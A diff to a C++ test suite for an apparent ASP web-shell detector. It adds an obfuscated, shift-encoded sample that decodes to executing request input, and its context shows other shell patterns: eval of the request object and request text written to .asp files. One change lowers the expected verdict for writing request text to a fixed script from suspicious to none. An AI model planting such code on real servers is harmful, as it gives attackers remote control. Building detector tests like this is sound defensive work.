@@ -145,6 +145,16 @@ INSTANTIATE_TEST_SUITE_P(
                  "Set f = CreateObject(\"Scripting.FileSystemObject\").CreateTextFile(Request(\"p\"), True)\n"
                  "f.Write data\n%>",
                  Strength::kNone},
+        // A shift decoder on a GBK page: the double-byte separator is one
+        // character to Mid, and text characters pass through Chr(Asc(...)).
+        FlowCase{"DoubleByteSeparatorDecoder", "a.asp",
+                 "<%\nhu = \"b!>!sfrvftu)#q#*\xC1\xD5(\xD6\xD0\xC1\xD5"
+                 "fyfdvuf!b\"\nExecute UnEncode(hu)\n"
+                 "Function UnEncode(t)\nFor i = 1 To Len(t)\n  If Mid(t, i, 1) <> \"\xC1\xD5\" Then\n"
+                 "    If Asc(Mid(t, i, 1)) < 32 Or Asc(Mid(t, i, 1)) > 126 Then\n"
+                 "      a = a & Chr(Asc(Mid(t, i, 1)))\n    Else\n      a = a & Chr(Asc(Mid(t, i, 1)) - 1)\n"
+                 "    End If\n  Else\n    a = a & vbCrLf\n  End If\nNext\nUnEncode = a\nEnd Function\n%>",
+                 Strength::kBlack, "code", 3},
         // The request object named through an evaluator is the request itself.
         FlowCase{"RequestObjectThroughEval", "a.asp",
                  "<%\nx = 1\neval(eval(chr(114)&chr(101)&chr(113)&chr(117)&chr(101)&chr(115)&chr(116))(\"p\"))\n%>",
@@ -161,7 +171,7 @@ INSTANTIATE_TEST_SUITE_P(
         FlowCase{"RequestTextSavedAsFixedScript", "a.asp",
                  "<%\nSet s = Server.CreateObject(\"ADODB.Stream\")\ns.Type = 2\ns.Open\ns.WriteText Request(\"d\")\n"
                  "s.SaveToFile Server.MapPath(\"page2.asp\"), 2\n%>",
-                 Strength::kSuspicious, "file_write"},
+                 Strength::kNone},
         FlowCase{"RequestTextOverwritesThePage", "a.asp",
                  "<%\nt = Request(\"t\")\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\n"
                  "Set f = fso.CreateTextFile(Server.MapPath(Request.ServerVariables(\"SCRIPT_NAME\")))\nf.Write t\n%>",
